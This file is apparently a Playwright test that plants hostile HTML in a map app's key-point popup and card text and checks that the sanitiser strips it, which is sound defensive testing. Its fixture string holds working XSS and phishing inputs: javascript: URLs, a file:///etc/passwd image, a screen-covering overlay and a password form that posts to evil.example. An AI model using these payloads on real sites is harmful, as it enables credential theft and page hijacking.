/**
 * Server rich text shown by the app (a key point's popup text and its card's description)
 * with hostile forms planted in it: a style sheet, a block that covers the screen, pictures
 * over other schemes, a form asking for a password, links. None takes effect; a tapped
 * http(s) link goes out through the shell's URL opener and the app stays where it is.
 */
import type { Page, Route } from '@playwright/test';
import { keyPoints } from '../sim/city/keypoints';
import { check, waitFor } from './assert';
import { test } from './fixtures';
import { agreeIfAsked, showMapSlot, simReady } from './page';
import type { ScenarioContext } from './types';

const FAIR_ID = 'KP-FAIR';
const OUTSIDE = 'https://www.zarn.example/planted';

/** Every planted form in one text; each is looked for on the page after it is shown (ids do not survive the sanitiser, so it is looked for by what it is). */
const PLANTED =
  '<p id="kept">Planted <b>notice</b></p>' +
  '<style>body{display:none!important}#app{visibility:hidden}</style>' +
  '<div id="cover" style="position:fixed;inset:0;z-index:2147483647;background:#c00">covered</div>' +
  '<span id="huge" style="position:absolute;width:5000px;height:5000px;color:#00c">blue</span>' +
  '<img id="jsimg" src="javascript:window.__planted=1">' +
  '<img id="fileimg" src="file:///etc/passwd">' +
  '<form id="phish" action="https://evil.example/login"><label>Password</label>' +
  '<input id="pw" type="password" name="pw"><input id="formimg" type="image" src="https://evil.example/go.png">' +
  '<button>Sign in</button></form>' +
  '<a id="jslink" href="javascript:window.__planted=2">run</a> ' +
  `<a id="outside" href="${OUTSIDE}" target="_blank">more</a>`;

type Detail = { entity?: { mode?: Record<string, unknown> } };

/** Answers the key point's detail with the stand-in's own reply, its texts replaced by the planted ones. */
async function plantIn(page: Page, type: 1 | 2): Promise<void> {
  await page.unroute('**/keyPoiManager/infoKeyPoi.htm');
  await page.route('**/keyPoiManager/infoKeyPoi.htm', async (route: Route) => {
    const reply = await route.fetch();
    const body = (await reply.json()) as Detail;
    const mode = body.entity?.mode;
    if (mode) {
      mode.type = type;
      for (const l of ['t', 's', 'e', 'p']) {
        mode[`oDesc${l}`] = PLANTED;
        mode[`tDesc${l}`] = PLANTED;
      }
    }
    await route.fulfill({ response: reply, json: body });
  });
}

async function openMapAtFair(ctx: ScenarioContext): Promise<void> {
  const { page } = ctx;
  const fair = keyPoints().find((k) => k.id === FAIR_ID);
  if (!fair) throw new Error('the stand-in has no fair');
  await ctx.open({ lang: 'en', pos: `${fair.lat},${fair.lng}` });
  await simReady(page);
  await agreeIfAsked(page);
  await showMapSlot(page);
}

/** What of the planted forms took effect on the page, if anything. */
async function plantedEffects(page: Page, where: string): Promise<string[]> {
  return page.evaluate((where) => {
    const out: string[] = [];
    const box = document.querySelector(where);
    if (!box) return [`nothing shows at ${where}`];
    if (box.querySelector('p b')?.textContent !== 'notice') out.push('the harmless text is gone');
    if (getComputedStyle(document.body).display === 'none') out.push('the body is hidden');
    const app = document.querySelector('#app');
    if (app && getComputedStyle(app).visibility === 'hidden') out.push('the app is hidden');
    if (
      [...document.querySelectorAll('style')].some((s) => s.textContent?.includes('display:none!important'))
    )
      out.push('the style sheet is in the page');

    for (const el of box.querySelectorAll('*')) {
      const cs = getComputedStyle(el);
      if (cs.position === 'fixed' || cs.position === 'absolute') out.push(`${el.tagName} is positioned`);
      if (el.getBoundingClientRect().width > window.innerWidth)
        out.push(`${el.tagName} is wider than the screen`);
    }
    for (const img of box.querySelectorAll('img')) {
      const src = img.getAttribute('src') ?? '';
      if (!/^https?:\/\//.test(src)) out.push(`a picture from ${src}`);
    }
    if (box.querySelector('form, input, button, iframe') || document.querySelector('input[type="password"]'))
      out.push('the form is in the page');
    if (/Password|Sign in/.test(box.textContent ?? '')) out.push('the form’s words show');
    const planted = (window as unknown as { __planted?: number }).__planted;
    if (planted !== undefined) out.push(`planted script ran (${planted})`);
    return out;
  }, where);
}

/** Taps the planted links: the script link does nothing, the http(s) one opens outside; the app stays. */
async function tapLinks(page: Page, where: string): Promise<void> {
  const before = page.url();
  const opened = async () => page.evaluate(() => [...(window.__sim?.openedUrls ?? [])]);
  const openedBefore = (await opened()).length;
  await page.locator(`${where} a`, { hasText: 'run' }).click();
  await page.locator(`${where} a`, { hasText: 'more' }).click();
  await waitFor(async () => (await opened()).length > openedBefore, 'the link went to the URL opener');
  const now = await opened();
  check(
    now.slice(openedBefore).join() === OUTSIDE,
    `only the http(s) link was opened: ${now.slice(openedBefore).join(', ')}`,
  );
  await page.waitForTimeout(300);
  check(page.url() === before, `the app stays: ${page.url()}`);
  check(page.context().pages().length === 1, 'no other window opened');
  const planted = await page.evaluate(() => (window as unknown as { __planted?: number }).__planted);
  check(planted === undefined, `the script link ran: ${String(planted)}`);
}

const marker = (page: Page) => page.locator(`img.kps-marker[data-kps-id="${FAIR_ID}"]`);

for (const shown of [
  {
    type: 1 as const,
    what: 'popup text',
    where: '.maplibregl-popup-content',
    shot: 'servermarkup-keypoint-popup',
  },
  { type: 2 as const, what: 'card description', where: '.kps-desc', shot: 'servermarkup-keypoint-card' },
]) {
  test(`a key point’s ${shown.what} with planted markup: none of it takes effect, a tapped link opens outside and the app stays`, async ({
    ctx,
  }) => {
    const { page } = ctx;
    await plantIn(page, shown.type);
    await openMapAtFair(ctx);
    await marker(page).waitFor({ timeout: 20_000 });
    await marker(page).click();
    await page.locator(`${shown.where} b`, { hasText: 'notice' }).waitFor({ timeout: 10_000 });
    await ctx.screenshot(shown.shot);
    const effects = await plantedEffects(page, shown.where);
    check(effects.length === 0, `planted forms took effect: ${effects.join('; ')}`);
    await tapLinks(page, shown.where);
  });
}
